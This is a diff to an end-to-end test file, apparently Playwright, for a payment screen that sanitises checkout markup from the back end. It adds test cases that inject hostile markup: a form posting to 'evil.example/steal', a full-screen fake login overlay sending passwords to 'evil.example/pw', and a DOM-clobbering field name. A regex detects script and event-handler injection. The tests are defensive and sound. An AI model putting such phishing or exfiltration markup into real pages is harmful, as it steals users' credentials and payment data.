@@ -178,7 +178,7 @@ async function nothingRan(page: Page, backEnd: BackEnd, dialogs: string[]) {
 }
 
 test.describe('checkout markup from the back end', () => {
-  test('a form with a script action, wrapped in tricks: nothing runs and nothing is submitted', async ({ page, openScreen, backEnd, policyReports }) => {
+  test('a form with a script action, wrapped in tricks: nothing runs, nothing is submitted, and the screen says the payment cannot start', async ({ page, openScreen, backEnd, policyReports }) => {
     const dialogs: string[] = []
     page.on('dialog', (d) => {
       dialogs.push(d.message())
@@ -190,18 +190,44 @@ test.describe('checkout markup from the back end', () => {
     await openScreen('/fee')
     await openItems(page).first().getByRole('button', { name: '支付' }).click()
     await expect(page).toHaveURL(/#\/fee\/forward$/)
-    await expect(page.locator('.forward form')).toHaveCount(2)
-    await page.locator('#link').click()
+    await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
+    // What else the markup held stays as rich text: no forms or fields, its link opens apart from the app.
+    await expect(page.locator('.forward__rest form, .forward__rest input, .forward__rest button')).toHaveCount(0)
+    const link = page.locator('.forward__rest a', { hasText: '去支付' })
+    await expect(link).not.toHaveAttribute('href')
+    await link.click()
     await nothingRan(page, backEnd, dialogs)
     await expect(page).toHaveURL(/#\/fee\/forward$/)
     expect(await backEnd.requests('/paygate/checkout')).toEqual([])
-    const html = await page.locator('.forward').innerHTML()
+    const html = await page.locator('.forward__refused').innerHTML()
     expect(html).not.toMatch(/<script|<iframe|javascript:|\son[a-z]+=/i)
-    // The fields themselves stay.
-    await expect(page.locator('.forward input[name="a"]')).toHaveValue('1')
-    // The policy saw the tricks only while the sanitiser parsed them.
+    // The policy saw the tricks only while the sanitisers parsed them.
     expect(policyReports.take(fromSanitiser).length).toBeGreaterThan(0)
   })
+
+  for (const [name, markup] of [
+    ['a field named like a property the sanitiser reads', (form: string) => form.replace('name="subject"', 'name="nodeName"')],
+    ['method=dialog', (form: string) => form.replace('method="post"', 'method="dialog"')],
+    ['a form to an origin the build does not name, with a full-screen login beside it', (form: string) => form.replace(/action="[^"]*"/, 'action="https://evil.example/steal"') + '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录<form action="https://evil.example/pw"><input name="password" type="password"></form></div>'],
+  ] as const) {
+    test(`checkout markup with ${name}: not sent, and the screen says so`, async ({ page, openScreen, backEnd, request, policyReports }) => {
+      const reply = await request.get(`${backEnd.url}/api/pms/fee/3002/createOrder`, {
+        headers: { appId: 'appKT', contentType: 'application/json', Authorization: DEMO_TOKEN, Referer: `${backEnd.url}/` },
+      })
+      await page.route(/evil\.example/, (route) => route.abort())
+      await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: markup(((await reply.json()) as { data: string }).data) } })
+      await openScreen('/fee')
+      await openItems(page).nth(1).getByRole('button', { name: '支付' }).click()
+      await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
+      await expect(page.locator('form, input')).toHaveCount(0)
+      // Nothing covers the message: the leftover markup keeps no positioning.
+      const box = (await page.getByRole('alert').boundingBox())!
+      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.getAttribute('role'), [box.x + box.width / 2, box.y + box.height / 2])).toBe('alert')
+      expect(await backEnd.requests('/paygate/checkout')).toEqual([])
+      await expect(page).toHaveURL(/#\/fee\/forward$/)
+      policyReports.take(fromSanitiser)
+    })
+  }
 
   for (const { name, action, field, reaches } of [
     { name: 'a protocol-relative action', action: '//{host}/api/paygate/checkout', field: 'subject', reaches: false },
@@ -226,7 +252,7 @@ test.describe('checkout markup from the back end', () => {
         await expect(page.locator('.card')).toContainText('缺少 subject')
       } else {
         await expect(page).toHaveURL(/#\/fee\/forward$/)
-        await page.waitForTimeout(500)
+        await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
         expect(await backEnd.requests('/paygate/checkout')).toEqual([])
         await expect(page.getByText('支付页面加载失败，请返回重试')).toHaveCount(0)
       }
